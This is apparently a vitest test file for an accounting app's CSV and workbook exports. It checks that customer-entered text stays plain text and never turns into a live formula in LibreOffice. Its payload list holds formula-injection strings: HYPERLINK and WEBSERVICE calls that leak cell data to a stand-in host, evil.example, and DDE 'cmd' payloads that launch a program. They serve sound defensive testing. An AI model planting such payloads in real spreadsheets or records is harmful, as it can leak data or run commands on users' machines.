// What the accountant's spreadsheet makes of text from the books: real LibreOffice opens the documents CSV
// and the workbook, and no text a customer or the user typed becomes a live formula in either.
import { readFileSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import type { Workbook } from "exceljs";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { backupHandlers } from "../app/main/backup";
import { type Desk, openDesk } from "../app/main/userFiles.fixture";
import { workbookBuffer } from "../app/main/workbook/build";
import { testSeed } from "../app/main/workbook/seed.fixture";
import type { DocumentRecord } from "../app/shared/records";
import { openCsv, readWorkbook, recalculate, removeDir } from "./support/libreoffice";

/** Six kinds of formula a hostile name can carry, WEBSERVICE and DDE among them. */
const PAYLOADS = [
  '=HYPERLINK("http://evil.example/?leak="&A1,"x")',
  '=WEBSERVICE("http://evil.example/?leak="&B2)',
  "+1+cmd|' /C calc'!A0",
  "-2+3+cmd|' /C calc'!A0",
  "@SUM(1+1)*cmd|' /C calc'!A0",
  "\t=1+2",
  "\r=3+4",
];

/**
 * One filled cell, flattened out of its sheet. `value` is what exceljs holds for it, so for a
 * formula cell it is the whole object with formula and result, while `formula` is set for such
 * cells alone.
 */
type Cell = { ref: string; formula?: string; value: unknown };

/** Spreadsheets keep line breaks as LF. */
const lf = (v: unknown) => String(v).replace(/\r\n?/g, "\n");

/**
 * Lists the filled cells of the workbook, or of one sheet when a name is given. Empty cells are
 * left out because eachRow and eachCell skip them by default.
 */
function cellsOf(wb: Workbook, sheet?: string): Cell[] {
  const out: Cell[] = [];
  for (const ws of wb.worksheets) {
    if (sheet && ws.name !== sheet) continue;
    ws.eachRow((row) =>
      row.eachCell((c) => {
        const v = c.value as unknown;
        // exceljs gives a formula cell as an object with `formula`, or `sharedFormula` when it
        // borrows from another cell; text stays a plain string. So the string "=1+1" leaves
        // `formula` undefined, and only a live formula sets it.
        const formula =
          typeof v === "object" && v !== null && ("formula" in v || "sharedFormula" in v) ? c.formula : undefined;
        out.push({ ref: `${ws.name}!${c.address}`, formula, value: v });
      }),
    );
  }
  return out;
}

describe("text from the books in the exports", () => {
  let d: Desk;
  let csv: Workbook;
  let book: Workbook;
  let csvText = "";
  let dirs: string[] = [];

  beforeAll(async () => {
    d = openDesk();
    const data = d.store.data;
    // With GST on, the amounts checked below carry a tenth on top: 100 becomes 110 and -50 becomes
    // -55.
    data.settings.gstRegistered = true;
    // Each payload fills the reference and the customer's name, email and address. The first four
    // documents also put a formula-like start into one more field: number, date, status and due
    // date in turn.
    PAYLOADS.forEach((p, i) => {
      data.docs.push({
        id: `d${i}`,
        type: "invoice",
        number: i === 0 ? "=1+1" : `INV-000${i}`,
        date: i === 1 ? "-2025-01-01" : "2025-08-02",
        status: i === 2 ? "@paid" : "sent",
        ref: p,
        customer: { name: p, email: p, address: p, phone: "" },
        fields: { dueDate: i === 3 ? "+7 days" : "2025-08-09" },
        tables: { items: [{ qty: 1, desc: "Work", unit: 100 }] },
        history: [{ at: "=NOW()", event: "paid", note: "" }],
      } as unknown as DocumentRecord);
    });
    // A credit: its negative amounts are numbers and stay numbers.
    data.docs.push({
      id: "v",
      type: "variation",
      number: "V-0001",
      date: "2025-08-03",
      status: "draft",
      customer: { name: "Jo", email: "", address: "", phone: "" },
      fields: { costExGst: -50 },
      tables: {},
    } as unknown as DocumentRecord);
    d.store.save();
    const csvPath = join(d.dir, "documents.csv");
    // The answer to the save dialog has to be queued before the handler runs, since the handler is
    // given no path.
    d.saveAnswers.push(csvPath);
    await backupHandlers["backup:exportCsv"]();

    const xlsxPath = join(d.dir, "workbook.xlsx");
    // The workbook is built from this seed, not from the documents above, so the payloads are laid
    // out again across customers, jobs and expenses.
    const seed = testSeed({
      customers: PAYLOADS.map((p) => ({ name: p, phone: p, email: p, address: p, notes: p })),
      jobs: PAYLOADS.map((p, i) => ({ jobNumber: 100 + i, jobDate: "2026-08-03", customer: p, jobAddress: p })),
      expenses: PAYLOADS.map((p) => ({ date: "2026-08-04", supplier: p, description: p, amount: 10 })),
    });
    writeFileSync(xlsxPath, await workbookBuffer(seed));

    const opened = openCsv([csvPath]);
    const recalculated = recalculate([xlsxPath]);
    // The folders are noted before either result is read, so afterAll can remove them even when
    // reading fails.
    dirs = [opened.dir, recalculated.dir];
    csv = await readWorkbook(opened.files[0]);
    book = await readWorkbook(recalculated.files[0]);
    // The raw export, not LibreOffice's copy: here the quotes and the two decimals can still be
    // seen.
    csvText = readFileSync(csvPath, "utf8");
  }, 240_000);

  afterAll(() => {
    for (const dir of dirs) removeDir(dir);
    // `d` is unset when openDesk itself failed, hence the optional call.
    d?.close();
  });

  it("the documents CSV holds no formula cell once a spreadsheet opens it", () => {
    const cells = cellsOf(csv);
    expect(cells.filter((c) => c.formula)).toEqual([]);
    // Line breaks are levelled on both sides of the comparison, because the payload "\r=3+4" can
    // come back with LF.
    const shown = cells.map((c) => lf(c.value));
    // The texts are all there, read as text.
    for (const p of PAYLOADS) expect(shown).toContain(lf(`'${p}`));
    // Here the apostrophe is part of the cell's text. Matching by start lets "'=NOW(" stand for
    // whatever text surrounds it in its cell.
    for (const t of ["'=1+1", "'-2025-01-01", "'@paid", "'+7 days", "'=NOW("]) {
      expect(shown.some((s) => s.startsWith(t))).toBe(true);
    }
  });

  it("leaves numbers and dates in the CSV as they are", () => {
    const variation = csvText.split("\r\n").find((l) => l.startsWith('"Variation"')) ?? "";
    expect(variation).toContain('"2025-08-03","Jo"');
    expect(variation).toContain('"-50.00","-5.00","-55.00"');
    // Column J without its heading in J1. The invoices give 1 × 100 plus 10 of tax, 110, and the
    // credit gives -55.
    const totals = cellsOf(csv).filter((c) => /!J\d+$/.test(c.ref) && c.ref !== `${csv.worksheets[0].name}!J1`);
    expect(totals.map((c) => c.value)).toEqual(expect.arrayContaining([110, -55]));
    expect(totals.every((c) => typeof c.value === "number")).toBe(true);
  });

  it("the workbook keeps every text from the books as text, its own formulas untouched by it", () => {
    const cells = cellsOf(book);
    // Without this, a workbook with no formulas at all would pass the loop below unchecked.
    expect(cells.some((c) => c.formula)).toBe(true);
    for (const c of cells) {
      if (!c.formula) continue;
      expect(c.formula).not.toMatch(/evil\.example|cmd\||WEBSERVICE/);
    }
    for (const p of PAYLOADS) {
      // The whole value must equal the payload, so unlike in the CSV no apostrophe may stand in
      // front.
      const holding = cells.filter((c) => !c.formula && lf(c.value) === lf(p));
      expect(holding.length, p).toBeGreaterThan(0);
    }
  });
});
